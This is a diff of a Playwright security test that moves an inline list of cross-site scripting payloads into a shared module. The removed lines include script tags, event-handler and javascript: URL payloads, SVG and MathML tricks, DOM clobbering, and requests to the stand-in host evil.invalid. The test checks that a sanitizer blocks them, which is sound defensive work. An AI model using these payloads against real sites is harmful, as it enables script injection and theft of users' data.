@@ -1,77 +1,12 @@
 import { expect, test, type Page } from '@playwright/test';
+import { HOSTILE_ARTICLE_HTML } from '../src/testing/hostile-article-html';
 import { pushNamed } from './support/app-navigator';
 
 /**
- * Hostile article bodies. Each payload, if anything of it ran, would call
- * xssHit(n), open a dialog or ask evil.invalid for something; the page
- * watches for all three.
+ * Every payload of the shared list goes into an article; the page watches
+ * for xssHit(n), dialogs and requests to evil.invalid, none of which may happen.
  */
-const EVIL = 'http://evil.invalid';
-const PAYLOADS: readonly string[] = [
-  // script elements
-  '<script>xssHit(1)</script>',
-  `<SCRIPT SRC=${EVIL}/2.js></SCRIPT>`,
-  '<scr<script>ipt>xssHit(3)</scr</script>ipt>',
-  `<script>fetch('${EVIL}/4')</script>`,
-  // event handlers
-  '<img src=x onerror="xssHit(5)">',
-  '<img src=x onerror=alert(6)>',
-  '<IMG SRC=x ONERROR="&#x78;ssHit(7)">',
-  `<img src=x onerror="new Image().src='${EVIL}/8'">`,
-  '<body onload=xssHit(9)>',
-  '<details open ontoggle=xssHit(10)><summary>详情10</summary></details>',
-  '<input autofocus onfocus=xssHit(11)>',
-  '<video><source onerror="xssHit(12)"></video>',
-  '<audio src=x onerror=xssHit(13)></audio>',
-  '<marquee onstart=xssHit(14)>跑马灯14</marquee>',
-  '<div onmouseover="xssHit(15)" onclick="xssHit(15)">悬停15</div>',
-  '<img src="x" srcset="y 1x" onerror="xssHit(16)">',
-  // javascript: and data: URLs
-  '<a href="javascript:xssHit(17)">链接17</a>',
-  '<a href="JaVaScRiPt:xssHit(18)">链接18</a>',
-  '<a href="&#106;&#97;vascript:xssHit(19)">链接19</a>',
-  '<a href="java\tscript:xssHit(20)">链接20</a>',
-  '<a href=" javascript:xssHit(21)">链接21</a>',
-  '<a href="data:text/html;base64,PHNjcmlwdD5wYXJlbnQueHNzSGl0KDIyKTwvc2NyaXB0Pg==">链接22</a>',
-  '<a href="vbscript:xssHit(23)">链接23</a>',
-  '<iframe src="javascript:parent.xssHit(24)"></iframe>',
-  '<iframe src="data:text/html,<script>parent.xssHit(25)</script>"></iframe>',
-  '<object data="data:text/html,<script>parent.xssHit(26)</script>"></object>',
-  '<embed src="data:text/html,<script>parent.xssHit(27)</script>">',
-  '<object data="javascript:xssHit(28)"></object>',
-  '<meta http-equiv="refresh" content="0;url=javascript:xssHit(29)">',
-  // SVG and MathML
-  '<svg onload=xssHit(30)></svg>',
-  '<svg><script>xssHit(31)</script></svg>',
-  '<svg><animate onbegin=xssHit(32) attributeName=x dur=1s></animate></svg>',
-  '<svg><a xlink:href="javascript:xssHit(33)"><text x="20" y="20">图形链接33</text></a></svg>',
-  '<svg><style><img src=x onerror=xssHit(34)></style></svg>',
-  '<svg><foreignObject><iframe srcdoc="<script>parent.xssHit(35)</script>"></iframe></foreignObject></svg>',
-  '<math><mtext><table><mglyph><style><img src=x onerror=xssHit(36)></style></mglyph></table></mtext></math>',
-  '<math href="javascript:xssHit(37)">公式37</math>',
-  '<math><maction actiontype="statusline" xlink:href="javascript:xssHit(38)">公式38</maction></math>',
-  '<noscript><p title="</noscript><img src=x onerror=xssHit(39)>"></p></noscript>',
-  // srcdoc
-  '<iframe srcdoc="<script>parent.xssHit(40)</script>"></iframe>',
-  '<iframe srcdoc="&lt;img src=x onerror=parent.xssHit(41)&gt;"></iframe>',
-  // style expressions and style sheets
-  '<div style="width:expression(xssHit(42))">样式42</div>',
-  '<div style="background:url(javascript:xssHit(43))">样式43</div>',
-  `<p style="background-image:url(${EVIL}/44.png)">样式44</p>`,
-  `<style>@import '${EVIL}/45.css';</style>`,
-  `<style>p{background:url(${EVIL}/46.png)}</style>`,
-  `<link rel="stylesheet" href="${EVIL}/47.css">`,
-  // <base> and forms
-  `<base href="${EVIL}/"><img src="48.png" alt="图48">`,
-  '<form action="javascript:xssHit(49)"><button>提交49</button></form>',
-  `<form action="${EVIL}/50"><input name="q" value="50"><button type="submit">提交50</button></form>`,
-  '<button formaction="javascript:xssHit(51)">按钮51</button>',
-  // DOM clobbering with id and name
-  '<img name="getElementById"><img name="cookie">',
-  '<a id="xssClobber"></a><a id="xssClobber" name="href" href="http://clobbered.invalid/">冲突54</a>',
-  '<form id="root"><input name="attributes"></form>',
-  '<img id="defaultView" name="body">',
-];
+const PAYLOADS = HOSTILE_ARTICLE_HTML;
 
 async function watch(page: Page, port: string) {
   const dialogs: string[] = [];
